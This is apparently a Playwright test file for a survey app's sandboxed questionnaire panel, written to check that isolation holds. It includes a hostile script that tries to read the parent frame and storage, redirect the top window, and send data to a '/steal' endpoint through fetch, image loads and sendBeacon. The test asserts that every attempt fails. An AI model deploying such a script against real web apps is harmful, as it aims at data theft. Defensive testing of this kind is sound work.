// The questionnaire panel on its own origin: a hostile questionnaire script reaches nothing of the
// app's and sends nothing anywhere, and a panel shaped like a packaged one (its own index.html, files
// under assets/, an inline script, qn2_plugin declared as a class) is started and saves.

import type { APIRequestContext, Frame, Page } from '@playwright/test';
import { expect, test } from './support';
import {
  DEVSERVER,
  PACKAGED_PANEL_ORIGIN,
  PANEL_ORIGIN,
  resetDevserver,
  seedAndRestart,
  signInDemo,
  tapSampleCard,
  topFrame,
} from './support';

const PROJECT = '社区居民生活状况调查';
const PROJECT_ID = 101;

interface Module {
  questionnaireId: number;
  wire: { type: number; questionnaireUrl: string };
}

/** What the hostile script tries, each attempt's outcome by name; `done` once all are in. */
const HOSTILE = (devserver: string) => `
(function () {
  var out = (window.__hostile = {});
  var steal = ${JSON.stringify(devserver)} + '/steal';
  function attempt(name, fn) {
    try {
      var v = fn();
      out[name] = 'ok:' + String(v).slice(0, 80);
    } catch (e) {
      out[name] = 'blocked:' + e.name;
    }
  }
  function later(name, p) {
    return Promise.resolve()
      .then(p)
      .then(
        function (v) { out[name] = 'ok:' + JSON.stringify(v); },
        function (e) { out[name] = 'blocked:' + (e && e.name); }
      );
  }
  attempt('parentDocument', function () { return parent.document.title; });
  attempt('parentStorage', function () { return parent.localStorage.length; });
  attempt('parentFetch', function () { return parent.fetch(steal + '?via=parent'); });
  attempt('topLocation', function () { top.location.href = steal + '?via=top'; return top.location.href; });
  attempt('localStorage', function () { return localStorage.length; });
  var img = new Image();
  img.src = steal + '?via=img';
  Promise.all([
    later('fetch', function () { return fetch(steal + '?via=fetch').then(function (r) { return r.status; }); }),
    later('beacon', function () { return navigator.sendBeacon(steal + '?via=beacon', 'x'); }),
    later('indexedDB', function () { return indexedDB.databases().then(function (l) { return l.map(function (d) { return d.name; }); }); }),
    later('secureStore', function () {
      return new Promise(function (ok, fail) {
        var r = indexedDB.open('qn-secure-store');
        r.onsuccess = function () { var n = Array.prototype.slice.call(r.result.objectStoreNames); r.result.close(); ok(n); };
        r.onerror = function () { fail(r.error); };
      });
    }),
    later('opfs', function () {
      return navigator.storage.getDirectory().then(async function (dir) {
        var names = [];
        for await (var k of dir.keys()) names.push(k);
        return names;
      });
    }),
  ]).then(function () { out.done = true; });
})();
`;

async function plantHostileScript(request: APIRequestContext): Promise<void> {
  const r = await request.get(`${DEVSERVER}/__devserver/state/questionnaires?projectId=${PROJECT_ID}`);
  const modules = ((await r.json()).data as Module[]).filter((m) => m.wire.type === 1);
  expect(modules.length).toBeGreaterThan(0);
  const upsert = [];
  for (const m of modules) {
    const original = await (await request.get(`${DEVSERVER}/appapi${m.wire.questionnaireUrl}`)).text();
    upsert.push({ questionnaireId: m.questionnaireId, script: original + '\n' + HOSTILE(DEVSERVER) });
  }
  const w = await request.post(`${DEVSERVER}/__devserver/state/questionnaires`, { data: { upsert } });
  expect((await w.json()).code).toBe(0);
}

/** The questionnaire list of the demo project's first sample that is not started. */
async function openQuestionList(page: Page): Promise<string> {
  await topFrame(page).getByTestId('project-card').filter({ hasText: PROJECT }).click();
  await topFrame(page).getByTestId('my-samples').click();
  const card = topFrame(page).getByTestId('sample-card').filter({ hasText: '未开始' }).first();
  const guid = (await card.getAttribute('data-guid')) ?? '';
  await tapSampleCard(card);
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question');
  await topFrame(page).getByTestId('question-card').first().click();
  await page.getByTestId('action-sheet').getByText('填写', { exact: true }).click();
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question_web');
  return guid;
}

async function panelFrame(page: Page, origin: string): Promise<Frame> {
  await expect
    .poll(() => page.frames().some((f) => f.url().startsWith(origin + '/survey-panel.html')))
    .toBe(true);
  return page.frames().find((f) => f.url().startsWith(origin + '/survey-panel.html'))!;
}

function answerData(page: Page, guid: string): Promise<unknown> {
  return page.evaluate(async (g) => {
    const probe = (
      window as unknown as { __qnQuestion: { select(s: string, p: unknown[]): Promise<{ data: string }[]> } }
    ).__qnQuestion;
    const rows = await probe.select('SELECT data FROM answers WHERE sample_guid = ?', [g]);
    return rows.length === 1 && rows[0].data ? JSON.parse(rows[0].data) : null;
  }, guid);
}

test.beforeEach(async ({ request }) => {
  await resetDevserver(request);
});

test('a hostile questionnaire script reaches nothing of the app and sends nothing away; the interview still saves', async ({
  page,
  request,
}) => {
  test.setTimeout(90_000);
  await plantHostileScript(request);
  await seedAndRestart(page, await signInDemo(request), true);
  const guid = await openQuestionList(page);
  const frame = await panelFrame(page, PANEL_ORIGIN);
  await expect
    .poll(
      // the first opening loads the document again once the panel's worker controls it
      () =>
        frame
          .evaluate(() => (window as unknown as { __hostile?: { done?: boolean } }).__hostile?.done)
          .catch(() => null),
      {
        timeout: 15_000,
      },
    )
    .toBe(true);
  const outcome = await frame.evaluate(
    () => (window as unknown as { __hostile: Record<string, string> }).__hostile,
  );
  expect(outcome).toMatchObject({
    parentDocument: 'blocked:SecurityError',
    parentStorage: 'blocked:SecurityError',
    parentFetch: 'blocked:SecurityError',
    topLocation: 'blocked:SecurityError',
    // the panel origin's own storage, and it is empty
    localStorage: 'ok:0',
    fetch: 'blocked:TypeError',
    secureStore: 'ok:[]',
    opfs: 'ok:[]',
  });
  // no database but the empty one the script itself just opened
  expect(JSON.parse(outcome.indexedDB.slice(3)).filter((n: string) => n !== 'qn-secure-store')).toEqual([]);

  // the app stayed where it was, and nothing reached the other host
  await expect(topFrame(page)).toHaveAttribute('data-route', '/question_web');
  expect(page.url().startsWith('http://127.0.0.1')).toBe(true);
  const journal = await request.get(`${DEVSERVER}/__devserver/journal?path=${encodeURIComponent('/steal*')}`);
  expect((await journal.json()).data).toEqual([]);

  // the interview goes on and saves
  await expect
    .poll(() =>
      frame.evaluate(
        () => (window as unknown as { __panel: { state(): { started: boolean } } }).__panel.state().started,
      ),
    )
    .toBe(true);
  const p = page.frameLocator('[data-testid=question-frame]');
  await p.locator('[data-id=q1] input[value="2"]').check();
  await p.locator('[data-id=q2] input').fill('41');
  await topFrame(page).getByTestId('question-bottom-bar').locator('[data-key=save]').click();
  await expect(page.getByText('已暂存')).toBeVisible();
  await expect.poll(() => answerData(page, guid)).toMatchObject({ q1: '2', q2: 41 });
});

test('a panel shaped like a packaged one is started and saves', async ({ page, request }) => {
  test.setTimeout(90_000);
  await seedAndRestart(page, await signInDemo(request), true);
  await page.evaluate(
    (origin) =>
      (window as unknown as { __qnTest: { usePanelOrigin(o: string): void } }).__qnTest.usePanelOrigin(
        origin,
      ),
    PACKAGED_PANEL_ORIGIN,
  );
  const guid = await openQuestionList(page);
  const frame = await panelFrame(page, PACKAGED_PANEL_ORIGIN);
  type Packaged = {
    packaged: { state: { start: { options: { edit_type: number } } | null }; hasBridge(): boolean };
  };
  await expect
    .poll(
      () =>
        frame
          .evaluate(
            () => (window as unknown as Partial<Packaged>).packaged?.state.start?.options.edit_type ?? null,
          )
          .catch(() => null),
      {
        timeout: 15_000,
      },
    )
    .toBe(1);
  expect(await frame.evaluate(() => (window as unknown as Packaged).packaged.hasBridge())).toBe(true);
  // the questionnaire's script came through the panel origin's worker
  await expect(frame.locator('.pages')).toHaveText(/共 [1-9]\d* 页/);
  // its own index.html is the origin's root, beside the app's own
  expect(await frame.evaluate(async () => (await fetch('/')).text())).toContain('问卷面板首页');

  await frame.locator('.answer').fill('打包面板的回答');
  await topFrame(page).getByTestId('question-bottom-bar').locator('[data-key=save]').click();
  await expect(page.getByText('已暂存')).toBeVisible();
  await expect.poll(() => answerData(page, guid)).toEqual({ a1: '打包面板的回答' });
});
